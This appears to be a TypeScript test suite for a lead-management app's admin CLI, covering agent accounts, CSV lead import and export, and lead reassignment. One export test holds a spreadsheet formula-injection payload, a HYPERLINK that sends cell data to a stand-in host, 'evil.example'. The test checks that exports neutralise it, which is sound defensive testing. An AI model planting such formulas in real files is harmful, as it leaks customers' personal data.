import assert from 'node:assert/strict';
import { execFile } from 'node:child_process';
import fs from 'node:fs';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';
import { promisify } from 'node:util';

import { parse } from 'csv-parse/sync';

import { printedPassword, runAdminOn } from './support/admin.ts';
import { call, createLead, signedInAgent, startApp, tempDataDir, type TestApp } from './support/app.ts';

let t: TestApp;
before(async () => {
  t = await startApp();
});
after(() => t.close());

const admin = (args: string[], secret?: string) => runAdminOn(t, args, secret);

const signIn = (phone: string, password: string) =>
  call(t.app, 'POST', '/auth/login', { body: { phone, password } });

function csvFile(text: string): string {
  const file = path.join(tempDataDir(), 'leads.csv');
  fs.writeFileSync(file, text);
  return file;
}

describe('agents', () => {
  test('an added agent signs in with the temporary password shown once, or with one piped in, and must change either', async () => {
    const added = await admin([
      'agent',
      'add',
      '--phone',
      '9811100001',
      '--name',
      'Neha Rao',
      '--email',
      'neha@example.com',
    ]);
    assert.equal(added.status, 0, added.err);
    const password = printedPassword(added.out);
    assert.ok(password.length >= 12, added.out);
    assert.match(
      added.out,
      /must change it at the first sign-in; it expires in 72 hours \(2025-03-08 14:07 Asia\/Kolkata\)/,
    );
    const first = await signIn('9811100001', password);
    assert.equal(first.statusCode, 200);
    assert.equal(first.json().password_change_required, true);

    const piped = await admin(
      ['agent', 'add', '--phone', '9811100002', '--name', 'Piped', '--password-stdin'],
      'chosen secret',
    );
    assert.equal(piped.status, 0, piped.err);
    assert.doesNotMatch(piped.out, /chosen secret|Temporary password \(/);
    assert.match(piped.out, /The password from standard input is temporary/);
    const pipedSignIn = await signIn('9811100002', 'chosen secret');
    assert.equal(pipedSignIn.statusCode, 200);
    assert.equal(pipedSignIn.json().password_change_required, true);

    const listed = await admin(['agent', 'list']);
    assert.match(listed.out, /Neha Rao\t9811100001\tneha@example.com\t0\tactive/);
  });

  test('bad input gets one line and exit status 1, and adds nobody', async () => {
    const cases: [string[], RegExp][] = [
      [['agent', 'add', '--phone', '9811100001', '--name', 'Again'], /already exists/],
      [['agent', 'add', '--name', 'No Phone'], /--phone is required/],
      [['agent', 'add', '--phone', '12', '--name', 'Short'], /not a phone number/],
      [['agent', 'add', '--phone', '9811100009', '--name', 'Mail', '--email', 'nope'], /not an e-mail/],
      [['agent', 'add', '--phone', '9811100009', '--name', 'Common', '--password-stdin'], /at least 8/],
      [
        ['agent', 'add', '--phone', '9811100009', '--name', 'X', '--colour', 'red'],
        /Unknown option '--colour'/,
      ],
      [['agent', 'disable', '9000000000'], /No agent has the phone 9000000000/],
      [['agent', 'frobnicate'], /Unknown command "agent frobnicate"/],
    ];
    const before = (await admin(['agent', 'list'])).out;
    for (const [args, message] of cases) {
      const answer = await admin(args);
      assert.equal(answer.status, 1, args.join(' '));
      assert.match(answer.err, message, args.join(' '));
      assert.equal(answer.err.split('\n').length, 1, `${args.join(' ')}: ${answer.err}`);
    }
    assert.equal((await admin(['agent', 'list'])).out, before);
  });

  test('a disabled agent is stopped at once and refused as a wrong password is; enabled, signs in again', async () => {
    const agent = await signedInAgent(t.app);
    // Taken while the agent is still enabled, as the pattern that the refusal of a disabled agent
    // has to match.
    const wrong = await signIn(agent.phone, 'not the password');
    assert.equal((await admin(['agent', 'disable', agent.phone])).status, 0);
    // The token was issued before the agent was disabled, so a 401 here means that open sessions
    // stop working too, not just new sign-ins.
    assert.equal((await call(t.app, 'GET', '/mobile/leads/stats', { token: agent.token })).statusCode, 401);
    const refused = await signIn(agent.phone, agent.password);
    assert.equal(refused.statusCode, wrong.statusCode);
    // Same status and same body even though the password is right, so the answer doesn't reveal
    // that the account exists but is disabled.
    assert.deepEqual(refused.json(), wrong.json());
    // `[^\n]*` can't cross a line break, so "disabled" has to stand on this agent's own line of
    // the listing.
    assert.match((await admin(['agent', 'list'])).out, new RegExp(`${agent.phone}\\t[^\\n]*disabled`));
    assert.equal((await admin(['agent', 'enable', agent.phone])).status, 0);
    assert.equal((await signIn(agent.phone, agent.password)).statusCode, 200);
  });

  test('a reset password replaces the old one and ends the sessions; sign-out-everywhere ends them all', async () => {
    const agent = await signedInAgent(t.app);
    const second = (await signIn(agent.phone, agent.password)).json().token as string;
    const reset = await admin(
      ['agent', 'reset-password', agent.phone, '--password-stdin'],
      'brand new secret',
    );
    assert.equal(reset.status, 0, reset.err);
    assert.match(reset.out, /2 session\(s\) ended/);
    for (const token of [agent.token, second])
      assert.equal((await call(t.app, 'GET', '/mobile/leads/stats', { token })).statusCode, 401);
    assert.equal((await signIn(agent.phone, agent.password)).statusCode, 401);
    const fresh = (await signIn(agent.phone, 'brand new secret')).json().token as string;

    assert.match((await admin(['agent', 'sign-out-everywhere', agent.phone])).out, /Ended 1 session/);
    assert.equal((await call(t.app, 'GET', '/mobile/leads/stats', { token: fresh })).statusCode, 401);
    for (const refused of ['short', 'password123', agent.phone]) {
      const answer = await admin(['agent', 'reset-password', agent.phone, '--password-stdin'], refused);
      assert.equal(answer.status, 1, refused);
      assert.equal(answer.err.split('\n').length, 1, `${refused}: ${answer.err}`);
    }
  });
});

describe('leads in and out', () => {
  // The headings needn't be the API's field names: "follow-up" and "created date" come back as
  // `next_visit_at` and `created_at` at the end of the first test.
  const header = 'name,phone,email,company,reference,budget,status,description,follow-up,created date\n';
  const good =
    'Asha Verma,+91 98765 00001,asha@example.com,Lotus,Walk-in,3750000,interested,"Wants a 2BHK,\nnear the metro",2025-03-06T10:00:00.000,2025-03-01\n' +
    'Ravi Kumar,9876500002,,,,,new,,,\n' +
    'No Phone Lead,,,,,,contacted,,,\n';

  test('a file with a refused row imports nothing and names each row and reason; fixed, it imports once', async () => {
    const agent = await signedInAgent(t.app);
    const bad = csvFile(
      header +
        good +
        'Broken Budget,9876500003,,,,25 Lac,new,,,\n,9876500004,,,,,new,,,\nOdd Status,9876500005,,,,,won,,,\n',
    );
    const refused = await admin(['leads', 'import', bad, '--agent', agent.phone]);
    assert.equal(refused.status, 1);
    assert.deepEqual(refused.err.split('\n'), [
      'Line 6, column budget: "25 Lac" is not an amount; write the rupees in digits only, e.g. 2500000 for 25 lakh.',
      'Line 7, column name: is empty; every lead needs a name.',
      'Line 8, column status: "won" is not a status; use one of New, Contacted, Interested, Not Interested, Converted.',
      '3 row(s) refused; nothing was imported.',
    ]);
    const total = async () =>
      (await call(t.app, 'GET', '/mobile/leads/stats', { token: agent.token })).json().data.total as number;
    assert.equal(await total(), 0);

    const file = csvFile(header + good);
    const dry = await admin(['leads', 'import', file, '--agent', agent.phone, '--dry-run']);
    assert.equal(dry.out, 'Would add 3 lead(s); 0 already there (dry run: nothing changed).');
    assert.equal(await total(), 0);

    assert.equal(
      (await admin(['leads', 'import', file, '--agent', agent.phone])).out,
      'Added 3 lead(s); 0 already there.',
    );
    assert.equal(
      (await admin(['leads', 'import', file, '--agent', agent.phone])).out,
      'Added 0 lead(s); 3 already there.',
    );
    assert.equal(await total(), 3);

    const list = (await call(t.app, 'GET', '/mobile/leads?search=asha', { token: agent.token })).json().data;
    assert.equal(list.length, 1);
    assert.equal(list[0].description, 'Wants a 2BHK,\nnear the metro');
    assert.equal(list[0].budget, 3750000);
    assert.equal(list[0].status, 'interested');
    assert.equal(list[0].next_visit_at, '2025-03-06T10:00:00.000');
    assert.equal(list[0].created_at, '2025-03-01');
  });

  test('a file that cannot be read as leads is refused in one line', async () => {
    const agent = await signedInAgent(t.app);
    // An unknown heading, a missing required heading, an empty file and a quote that is never
    // closed. These are faults of the file as a whole, so they are reported before any lead is
    // considered.
    const cases: [string, RegExp][] = [
      ['phone,colour\n1,red\n', /Line 1, column 2: "colour" is not a lead field/],
      ['phone,email\n1,a@b.c\n', /has no "name" column/],
      ['', /is empty/],
      ['name,phone\n"unclosed,1\n', /not a CSV file/],
    ];
    for (const [text, message] of cases) {
      const answer = await admin(['leads', 'import', csvFile(text), '--agent', agent.phone]);
      assert.equal(answer.status, 1, text);
      assert.match(answer.err, message, text);
    }
    assert.match((await admin(['leads', 'import', 'no-such.csv', '--agent', agent.phone])).err, /No file at/);
  });

  test('an export imports back to the same leads, with comments and visits beside them', async () => {
    const from = await signedInAgent(t.app);
    const lead = await createLead(t.app, from.token, {
      name: 'Exported',
      phone: '9876511111',
      budget: 5000000,
      latitude: 18.5,
      longitude: 73.8,
    });
    await createLead(t.app, from.token, { name: 'Quote "and" comma, here', email: 'q@example.com' });
    await call(t.app, 'POST', `/mobile/leads/${lead.id}/comments`, {
      token: from.token,
      body: { note: 'Called, keen' },
    });
    const exported = await admin(['leads', 'export', '--agent', from.phone]);
    assert.equal(exported.status, 0, exported.err);
    assert.match(exported.written, /Called, keen/);

    const to = await signedInAgent(t.app);
    const imported = await admin(['leads', 'import', csvFile(exported.written), '--agent', to.phone]);
    // The first agent still holds the phone.
    assert.equal(
      imported.out,
      'Added 2 lead(s); 0 already there; 1 phone is already a lead of another agent (added all the same; --skip-known-phones leaves them out).',
      imported.err,
    );
    const fields = [
      'name',
      'phone',
      'email',
      'budget',
      'status',
      'created_at',
      'next_visit_at',
      'latitude',
      'longitude',
    ];
    const pick = (leads: Record<string, unknown>[]) =>
      leads
        .map((l) => Object.fromEntries(fields.map((f) => [f, l[f]])))
        .sort((a, b) => String(a.name).localeCompare(String(b.name)));
    const list = async (token: string) => (await call(t.app, 'GET', '/mobile/leads', { token })).json().data;
    assert.deepEqual(pick(await list(to.token)), pick(await list(from.token)));
  });

  test('assigned leads move with their comments; the old agent no longer sees them', async () => {
    const from = await signedInAgent(t.app);
    const to = await signedInAgent(t.app);
    const hot = await createLead(t.app, from.token, { name: 'Hot', status: 'interested' });
    const cold = await createLead(t.app, from.token, { name: 'Cold', status: 'new' });
    await call(t.app, 'POST', `/mobile/leads/${hot.id}/comments`, {
      token: from.token,
      body: { note: 'Site visit soon' },
    });

    // One of the two ids isn't a lead of this agent, and that refuses the whole command: the
    // request below finds the valid lead still with its old owner.
    const notOwned = await admin([
      'leads',
      'assign',
      '--from',
      from.phone,
      '--to',
      to.phone,
      '--ids',
      `${hot.id},999999`,
    ]);
    assert.equal(notOwned.status, 1);
    assert.match(notOwned.err, /999999 not among/);
    assert.equal(
      (await call(t.app, 'GET', `/mobile/leads/${hot.id}`, { token: from.token })).statusCode,
      200,
    );

    // The status filter picks the lead named Hot and leaves Cold, which is new, so exactly one
    // moves.
    const moved = await admin([
      'leads',
      'assign',
      '--from',
      from.phone,
      '--to',
      to.phone,
      '--status',
      'interested',
    ]);
    assert.equal(moved.out, 'Moved 1 lead(s).');
    assert.equal(
      (await call(t.app, 'GET', `/mobile/leads/${hot.id}`, { token: from.token })).statusCode,
      404,
    );
    // The new owner sees the note written by the old one, so a lead's comments follow it.
    const theirs = (await call(t.app, 'GET', `/mobile/leads/${hot.id}`, { token: to.token })).json().data;
    assert.deepEqual(
      theirs.activity.map((a: { comment: string }) => a.comment),
      ['Site visit soon'],
    );
    assert.equal(
      (await call(t.app, 'GET', `/mobile/leads/${cold.id}`, { token: from.token })).statusCode,
      200,
    );
    assert.equal(
      (await admin(['leads', 'assign', '--from', from.phone, '--to', to.phone, '--status', 'won'])).status,
      1,
    );
  });

  test('leads list shows the ids; assign asks for --all to move everything, and --dry-run only lists', async () => {
    const from = await signedInAgent(t.app);
    const to = await signedInAgent(t.app);
    const hot = await createLead(t.app, from.token, {
      name: 'Hot',
      phone: '9876533301',
      status: 'interested',
    });
    const cold = await createLead(t.app, from.token, { name: 'Cold', status: 'new' });
    const listed = await admin(['leads', 'list', '--agent', from.phone]);
    assert.equal(listed.status, 0, listed.err);
    assert.deepEqual(listed.out.split('\n'), [
      'id\tname\tphone\tstatus',
      `${hot.id}\tHot\t9876533301\tinterested`,
      `${cold.id}\tCold\t\tnew`,
    ]);
    const assign = (...more: string[]) =>
      admin(['leads', 'assign', '--from', from.phone, '--to', to.phone, ...more]);

    const unsaid = await assign();
    assert.equal(unsaid.status, 1);
    assert.match(
      unsaid.err,
      /Say which leads: --status S, --ids 1,2,3 \(see leads list --agent \d+\), or --all/,
    );
    assert.equal((await assign('--all', '--status', 'new')).status, 1);

    const dry = await assign('--status', 'Interested', '--dry-run');
    assert.equal(dry.status, 0, dry.err);
    assert.deepEqual(dry.out.split('\n'), [
      'id\tname\tphone\tstatus',
      `${hot.id}\tHot\t9876533301\tinterested`,
      'Would move 1 lead(s) (dry run: nothing changed).',
    ]);
    assert.equal((await admin(['leads', 'list', '--agent', to.phone])).out, 'id\tname\tphone\tstatus');

    assert.equal((await assign('--all')).out, 'Moved 2 lead(s).');
    assert.match((await admin(['leads', 'list', '--agent', to.phone])).out, /Hot[\s\S]*Cold/);
  });
});

describe('what an import says about a file', () => {
  const total = async (token: string) =>
    (await call(t.app, 'GET', '/mobile/leads/stats', { token })).json().data.total as number;

  test('every fault of every refused row at once, by the file’s own column, and as a CSV beside the rows', async () => {
    const agent = await signedInAgent(t.app);
    // The file's own column names, in their own case.
    const file = csvFile(
      'Name,Phone,email,budget,status,next_visit_at,latitude\n' +
        'Good Row,9876544401,good@example.com,100,new,,\n' +
        'Bad Row,9876544402,asha@,25 Lac,won,tomorrow,200\n' +
        ',9876544403,,,,,\n',
    );
    const errorsTo = path.join(tempDataDir(), 'refused.csv');
    const answer = await admin(['leads', 'import', file, '--agent', agent.phone, '--errors-to', errorsTo]);
    assert.equal(answer.status, 1);
    assert.deepEqual(answer.err.split('\n'), [
      'Line 3, column email: "asha@" is not an e-mail address.',
      'Line 3, column budget: "25 Lac" is not an amount; write the rupees in digits only, e.g. 2500000 for 25 lakh.',
      'Line 3, column status: "won" is not a status; use one of New, Contacted, Interested, Not Interested, Converted.',
      'Line 3, column next_visit_at: "tomorrow" is not a date; write it as year-month-day, e.g. 2025-03-06 or 2025-03-06T10:30:00.',
      'Line 3, column latitude: "200" is not a latitude: it lies between -90 and 90.',
      'Line 4, column Name: is empty; every lead needs a name.',
      `2 row(s) refused; nothing was imported. The refused rows and their faults are in ${errorsTo}.`,
    ]);
    assert.equal(await total(agent.token), 0);
    const refused = parse(fs.readFileSync(errorsTo, 'utf8')) as string[][];
    assert.deepEqual(refused[0], [
      'import_line',
      'Name',
      'Phone',
      'email',
      'budget',
      'status',
      'next_visit_at',
      'latitude',
      'import_errors',
    ]);
    assert.deepEqual(refused[1]!.slice(0, 8), [
      '3',
      'Bad Row',
      '9876544402',
      'asha@',
      '25 Lac',
      'won',
      'tomorrow',
      '200',
    ]);
    assert.match(
      refused[1]![8]!,
      /^email: "asha@" is not an e-mail address\. budget: .* latitude: "200" is not a latitude/,
    );
    assert.equal(refused[2]![0], '4');

    // Put right in place, the file of refused rows imports as it is.
    const fixed = fs
      .readFileSync(errorsTo, 'utf8')
      .replace('asha@,25 Lac,won,tomorrow,200', 'asha@example.com,2500000,Won,2025-03-06,20')
      .replace('Won', 'Converted')
      .replace(/\n4,,/, '\n4,Named Now,');
    const again = await admin(['leads', 'import', csvFile(fixed), '--agent', agent.phone]);
    assert.equal(again.out, 'Added 2 lead(s); 0 already there.', again.err);
  });

  test('a status as the app shows it or as its code, in any case', async () => {
    const agent = await signedInAgent(t.app);
    const file = csvFile(
      'name,status\nA,Interested\nB,Not Interested\nC,not interested\nD,not_interested\nE,CONVERTED\nF,\n',
    );
    assert.equal(
      (await admin(['leads', 'import', file, '--agent', agent.phone])).out,
      'Added 6 lead(s); 0 already there.',
    );
    const stats = (await call(t.app, 'GET', '/mobile/leads/stats', { token: agent.token })).json().data;
    assert.deepEqual(
      {
        interested: stats.interested,
        not_interested: stats.not_interested,
        converted: stats.converted,
        new: stats.new,
      },
      { interested: 1, not_interested: 3, converted: 1, new: 1 },
    );
  });

  test('phones that are already leads of other agents are counted, and left out when asked', async () => {
    const other = await signedInAgent(t.app);
    await createLead(t.app, other.token, { name: 'Theirs', phone: '9876555501' });
    await createLead(t.app, other.token, { name: 'Theirs too', phone: '+91 98765 55502' });
    const agent = await signedInAgent(t.app);
    const file = csvFile('name,phone\nSame,+91 98765 55501\nSame Too,09876555502\nNew One,9876555503\n');
    const dry = await admin(['leads', 'import', file, '--agent', agent.phone, '--dry-run']);
    assert.equal(
      dry.out,
      'Would add 3 lead(s); 0 already there; 2 phones are already leads of other agents (added all the same; --skip-known-phones leaves them out) (dry run: nothing changed).',
    );
    const skipped = await admin(['leads', 'import', file, '--agent', agent.phone, '--skip-known-phones']);
    assert.equal(
      skipped.out,
      'Added 1 lead(s); 0 already there; 2 phones are already leads of other agents (left out).',
    );
    assert.equal(await total(agent.token), 1);
  });

  test('an export makes formulas plain text, and imports back to the same leads', async () => {
    const from = await signedInAgent(t.app);
    const risky = [
      { name: '=HYPERLINK("http://evil.example/?leak="&B2&C2,"Click")', phone: '+91 98765 43210' },
      { name: 'Plus', company: '+Corp', phone: '9876566602' },
      { name: 'Minus', company: '-5 Estates', longitude: -73.8, latitude: 18.5 },
      { name: 'At', company: '@Home Realty', email: 'at@example.com' },
      { name: 'Tab', company: '\tTabbed' },
      { name: 'Return', company: '\rReturned' },
      { name: "'=Already quoted", company: "'plain quote" },
    ];
    for (const lead of risky) await createLead(t.app, from.token, lead);
    const exported = await admin(['leads', 'export', '--agent', from.phone]);
    const rows = parse(exported.written) as string[][];
    const header = rows[0]!;
    assert.equal(header[0], 'id', 'the ids come first');
    const cell = (row: number, column: string) => rows[row]![header.indexOf(column)]!;
    assert.equal(cell(1, 'name'), '\'=HYPERLINK("http://evil.example/?leak="&B2&C2,"Click")');
    assert.equal(cell(1, 'phone'), "'+91 98765 43210");
    assert.deepEqual(
      [2, 3, 4, 5, 6].map((row) => cell(row, 'company')),
      ["'+Corp", "'-5 Estates", "'@Home Realty", "'\tTabbed", "'\rReturned"],
    );
    assert.equal(cell(3, 'longitude'), '-73.8', 'numbers stay numbers');
    assert.equal(cell(7, 'name'), "''=Already quoted");
    assert.equal(cell(7, 'company'), "'plain quote");
    const formulaStart = /^[=+\-@\t\r]/;
    for (const row of rows.slice(1))
      for (const [i, value] of row.entries())
        if (!['budget', 'latitude', 'longitude'].includes(header[i]!))
          assert.doesNotMatch(value, formulaStart, `${header[i]}: ${value}`);

    const to = await signedInAgent(t.app);
    const imported = await admin(['leads', 'import', csvFile(exported.written), '--agent', to.phone]);
    assert.match(
      imported.out,
      new RegExp(`^Added ${risky.length} lead\\(s\\); 0 already there; 2 phones`),
      imported.err,
    );
    const fields = ['name', 'phone', 'email', 'company', 'latitude', 'longitude'];
    const pick = (leads: Record<string, unknown>[]) =>
      leads
        .map((l) => Object.fromEntries(fields.map((f) => [f, l[f]])))
        .sort((a, b) => String(a.name).localeCompare(String(b.name)));
    const list = async (token: string) =>
      (await call(t.app, 'GET', '/mobile/leads?per_page=50', { token })).json().data;
    assert.deepEqual(pick(await list(to.token)), pick(await list(from.token)));
  });
});

test('the command itself runs on the settings’ data folder and exits 1 on a mistake', async () => {
  // The promise rejects when the child exits with a code other than 0, and the error carries
  // `code` and `stderr`, which the second half relies on.
  const run = promisify(execFile);
  // The settings are laid over the current environment so that the child keeps what it needs to
  // run. Both runs below use this same data folder.
  const env = { ...process.env, DATA_DIR: tempDataDir(), PASSWORD_HASH_COST: '4' };
  const script = path.join(import.meta.dirname, '..', 'scripts', 'admin.ts');
  const added = await run(
    process.execPath,
    ['--import', 'tsx', script, 'agent', 'add', '--phone', '9811122222', '--name', 'Cli'],
    { env },
  );
  // Number 1 shows that the command started on an empty database in `DATA_DIR`, not on the shared
  // app's.
  assert.match(added.stdout, /Added agent 1: Cli, 9811122222/);
  await assert.rejects(
    run(process.execPath, ['--import', 'tsx', script, 'agent', 'disable', '9000000000'], { env }),
    (error: { code: number; stderr: string }) =>
      error.code === 1 && /No agent has the phone/.test(error.stderr),
  );
});
